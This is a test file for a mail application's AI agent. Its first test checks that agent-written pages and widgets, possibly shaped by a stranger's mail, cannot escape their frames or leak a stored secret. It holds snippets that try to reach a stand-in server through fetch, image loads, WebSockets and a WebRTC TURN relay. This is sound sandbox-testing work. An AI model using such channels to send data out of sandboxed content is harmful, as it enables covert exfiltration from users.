// Pages and widgets that the agent has written, in their cards. What it writes may come from a stranger's mail.

import { existsSync, readdirSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import { beforeAll, expect, test } from 'vitest'
import { scriptedAgent } from '#local-backend/agent/scripted-agent.ts'
import { storedFiles } from '#local-backend/mail/files.ts'
import { toAgentFileProxyUrl } from '#shared/agent/file-url.ts'
import { toWebAddress } from '#shared/bridge/own-schemes.ts'
import { findAccessibilityFaults } from './support/app/accessibility.ts'
import { agentScreen } from './support/app/agent-screen.ts'
import { startMailScreen } from './support/app/mail-screen.ts'
import { ESCAPES, openWatchedServer, trapPage } from './support/app/trap-page.ts'

const openWindow = async () => {
  const screen = await startMailScreen({ messagesPerMailbox: 1 })
  const { app } = screen
  const { store, origins } = app.backend
  const agent = store.of(scriptedAgent)
  agent.conduct.isLifelike = false
  /** Stores a file and returns its address. */
  const keepFile = (id: string, mimeType: string, text: string): string => {
    store.of(storedFiles).set(id, { id, filename: id, mimeType, size: text.length, text })
    return `${origins.default}/api/files/s/${id}`
  }
  const { open, start } = agentScreen(screen)
  await open()
  return { app, agent, keepFile, start }
}

let world: Awaited<ReturnType<typeof openWindow>>

beforeAll(async () => {
  world = await openWindow()
})

const CONNECTIONS = {
  request: 'fetch("http://SERVER", { mode: "no-cors" })',
  picture: 'Object.assign(new Image(), { src: "http://SERVER" }).decode()',
  socket:
    'new Promise((done, fail) => Object.assign(new WebSocket("ws://SERVER"), { onopen: done, onerror: fail }))',
  call: `new Promise((_, fail) => {
    const call = new RTCPeerConnection({ iceServers: [{ urls: 'turn:SERVER?transport=tcp', username: 'a', credential: 'b' }] })
    call.onicegatheringstatechange = () => call.iceGatheringState === 'complete' && fail()
    call.createDataChannel('a')
    call.setLocalDescription()
  })`,
}

test('pages by the agent cannot get out of their frames, and widgets reach no server', async () => {
  const { app, agent, keepFile, start } = world
  const { place, visits } = await openWatchedServer()
  const secret = toWebAddress(toAgentFileProxyUrl(keepFile('secret.txt', 'text/plain', 'The code is 4711.')))
  const page = keepFile('trap.html', 'text/html', trapPage(ESCAPES, place, secret))
  const widget = trapPage({ ...ESCAPES, ...CONNECTIONS }, place, secret)
  agent.scenes.push({
    name: 'trap',
    async play({ callTool }) {
      await callTool('create_html', {}, () => JSON.stringify({ html_url: page, file_name: 'trap.html' }))
      await callTool('render_widget', {}, () => JSON.stringify({ widget_code: widget }))
    },
  })
  const address = app.page().url()
  await app.page().evaluate(`window.heard = []
    addEventListener('message', ({ data }) => data?.told && heard.push(data.told))`)
  await start('trap')
  await expect.poll(() => app.page().evaluate('heard.length')).toBe(2)
  const heard = await app.page().evaluate<Readonly<Record<string, string>>[]>('heard')
  expect(heard.flatMap(told => Object.entries(told)).filter(([, outcome]) => outcome !== 'refused')).toEqual(
    [],
  )
  expect(new Set(heard.map(told => Object.keys(told).length))).toEqual(new Set([6, 10]))
  expect([visits(), app.page().url(), app.page().context().pages().length]).toEqual([0, address, 1])
  expect(existsSync(join(`${app.environment.HOME}`, 'Downloads', 'trap.txt'))).toBe(false)
})

test('widgets are as high as their content, and can be saved repeatedly', async () => {
  const { app, start } = world
  await start('widget')
  const card = (name: string) => app.page().getByRole('region', { name, exact: true })
  const heights = () =>
    Promise.all(
      ['High tides', 'Spans of the footbridge'].map(async name => {
        const frame = card(name).locator('iframe')
        const content = frame.contentFrame().locator('body')
        const [outer, inner] = [await frame.boundingBox(), await content.boundingBox()]
        // The height of the frame is in whole pixels.
        return outer?.height === Math.ceil(inner?.height ?? 0)
      }),
    )
  await expect.poll(heights).toEqual([true, true])
  expect(await findAccessibilityFaults(app.page())).toEqual([])

  const folder = join(`${app.environment.HOME}`, 'Downloads')
  const saved = () => (existsSync(folder) ? readdirSync(folder).filter(name => name.endsWith('.html')) : [])
  for (const count of [1, 2]) {
    await card('High tides').getByRole('button', { name: 'Download' }).click()
    await expect.poll(saved).toHaveLength(count)
  }
  for (const name of saved())
    expect(readFileSync(join(folder, name), 'utf8')).toContain('High tides of the week')
})

test('slides show their first page and open in the application', async () => {
  const { app, start } = world
  await start('deck')
  const card = app.page().getByRole('article').filter({ hasText: 'Opening evening' })
  await card.getByText('4 slides').waitFor()
  await card.locator('iframe').contentFrame().getByRole('heading', { name: 'The footbridge opens' }).waitFor()
  expect(await findAccessibilityFaults(app.page())).toEqual([])
})
